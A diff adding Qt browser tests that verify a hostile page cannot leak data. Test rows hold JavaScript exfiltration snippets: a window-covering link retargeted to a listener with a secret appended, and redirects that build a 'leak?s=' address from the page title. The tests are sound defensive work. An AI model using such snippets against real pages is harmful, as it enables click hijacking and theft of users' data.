@@ -12,6 +12,7 @@
 #include "common/webviews/browser.h"
 #include "common/webviews/browsernetworkaccess.h"
 #include "common/webviews/browserpage.h"
+#include "common/webviews/itemwebpage.h"
 #include "common/webviews/loopbackserver.h"
 
 #include <QDir>
@@ -108,6 +109,10 @@ private slots:
     void localPageLeavesOnlyOnTheUsersNavigation();
     void usersStepOnALinkLeaves_data();
     void usersStepOnALinkLeaves();
+    void twoPressesNeverAddUpToASend_data();
+    void twoPressesNeverAddUpToASend();
+    void itemPageFollowsOnlyItsStoredAddress_data();
+    void itemPageFollowsOnlyItsStoredAddress();
     void localPageReadsOnlyItsDocumentsFolderAndSendsNothing_data();
     void localPageReadsOnlyItsDocumentsFolderAndSendsNothing();
     void pageBesideTheDocumentsReadsNothing();
@@ -278,6 +283,102 @@ void TestBrowser::usersStepOnALinkLeaves()
     const QUrl url(QStringLiteral("https://example.org/next"));
     QTRY_VERIFY(access->allowedUrls.contains(url) || access->refusedUrls.contains(url));
     QCOMPARE(access->allowedUrls.count(url), 1);
+}
+
+void TestBrowser::twoPressesNeverAddUpToASend_data()
+{
+    QTest::addColumn<QByteArray>("firstPress");
+    QTest::addColumn<bool>("sent");
+    // The stored link, as the page has it: the user's click follows it.
+    QTest::newRow("stored link") << QByteArray() << true;
+    // The first press lets the page's script run; it points a link that covers
+    // the window at the listener, with what it read in the address.
+    QTest::newRow("script writes the cover's target")
+        << QByteArray("var c = document.getElementById('cover'); c.href = LEAK + '?s=' + secret;") << false;
+    QTest::newRow("script adds a cover link")
+        << QByteArray("var c = document.createElement('a'); c.href = LEAK + '?s=' + secret;"
+                      "c.setAttribute('style', 'position:absolute;left:0;top:60px;width:100%;height:400px;"
+                      "display:block;z-index:9'); document.body.appendChild(c);")
+        << false;
+    QTest::newRow("script changes a stored link's fragment")
+        << QByteArray("var c = document.getElementById('cover'); c.href = c.href + '#' + secret;") << false;
+}
+
+// The attack of a hostile document: one press on a button of the page, then
+// the next click anywhere in the window. Nothing arrives at the listener; a
+// link the stored page holds still leaves (without the script's change).
+void TestBrowser::twoPressesNeverAddUpToASend()
+{
+    QFETCH(QByteArray, firstPress);
+    QFETCH(bool, sent);
+    zt::test::CountingListener listener;
+    const QByteArray leak = listener.url(QStringLiteral("leak")).toUtf8();
+    const QByteArray html = "<html><body style=\"margin:0\">"
+                            "<button id=\"b\" style=\"position:absolute;left:0;top:0;width:120px;height:40px\" "
+                            "onclick=\"press()\">Spustit</button>"
+                            "<a id=\"cover\" href=\"" + leak + "\" style=\"position:absolute;left:0;top:60px;"
+                            "width:100%;height:400px;display:block\"></a>"
+                            "<script>var LEAK = '" + leak + "'; var secret = 'SECRET';"
+                            "function press() { " + firstPress + " document.title = 'pressed'; }"
+                            "</script></body></html>";
+    const QString page = writePage(QStringLiteral("twopresses"), html);
+    Browser browser(nullptr, QUrl::fromLocalFile(page), QString());
+    browser.show();
+    QVERIFY(QTest::qWaitForWindowExposed(&browser));
+    QWebView *view = browser.currentView();
+    QTRY_VERIFY(!view->page()->mainFrame()->findFirstElement(QStringLiteral("#cover")).geometry().isEmpty());
+    RecordingAccess *access = recorder(browser);
+    QTest::mouseClick(view, Qt::LeftButton, Qt::NoModifier, QPoint(60, 20));
+    QTRY_COMPARE(view->title(), QStringLiteral("pressed"));
+    QTest::mouseClick(view, Qt::LeftButton, Qt::NoModifier, QPoint(200, 200));
+    QTRY_VERIFY(!access->refusedUrls.isEmpty() || !listener.paths().isEmpty());
+    if (sent) {
+        QCOMPARE(listener.paths(), QStringList{QStringLiteral("/leak")});
+        return;
+    }
+    QVERIFY2(listener.paths().isEmpty(), qPrintable(listener.paths().join(QLatin1Char(' '))));
+    for (const QUrl &url : access->allowedUrls)
+        QVERIFY2(!url.toString().contains(QLatin1String("SECRET")), qPrintable(url.toString()));
+}
+
+void TestBrowser::itemPageFollowsOnlyItsStoredAddress_data()
+{
+    QTest::addColumn<QByteArray>("script");
+    QTest::addColumn<QString>("target");
+    QTest::addColumn<bool>("allowed");
+    // The page of an inserted web address.
+    QTest::newRow("its stored address")
+        << QByteArray("window.location.replace(\"https://example.org/target?a=1&amp;b=2\");")
+        << "https://example.org/target?a=1&amp;b=2" << true;
+    QTest::newRow("an address put together")
+        << QByteArray("window.location.replace('https://example.org/' + 'leak?s=' + document.title);")
+        << "https://example.org/leak?s=Titul" << false;
+    QTest::newRow("a stored address with more")
+        << QByteArray("var a = 'https://example.org/leak'; window.location.replace(a + '?s=' + document.title);")
+        << "https://example.org/leak?s=Titul" << false;
+}
+
+// A web item's page goes on by script only to the address its markup holds.
+void TestBrowser::itemPageFollowsOnlyItsStoredAddress()
+{
+    QFETCH(QByteArray, script);
+    QFETCH(QString, target);
+    QFETCH(bool, allowed);
+    const QString folder = TestEnv::freshDir(QStringLiteral("itempage"));
+    const QString html = QString::fromUtf8("<html><head><title>Titul</title><script>function go() { " + script
+                                           + " }</script></head><body onload=\"go()\"></body></html>");
+    zt::ItemWebPage page;
+    auto *access = new RecordingAccess(&page);
+    page.setNetworkAccessManager(access);
+    page.settings()->setAttribute(QWebSettings::JavascriptEnabled, true);
+    QObject::connect(&page, &zt::BrowserPage::navigationRefused, access,
+                     [access](const QUrl &url) { access->refusedUrls.append(url); });
+    const QUrl base = QUrl::fromLocalFile(folder + QLatin1Char('/'));
+    page.setGivenMarkup(base, html);
+    page.mainFrame()->setHtml(html, base);
+    const QUrl url(target);
+    QTRY_VERIFY(access->allowedUrls.contains(url) || access->refusedUrls.contains(url));
+    QCOMPARE(access->allowedUrls.contains(url), allowed);
 }
 
 void TestBrowser::localPageReadsOnlyItsDocumentsFolderAndSendsNothing_data()
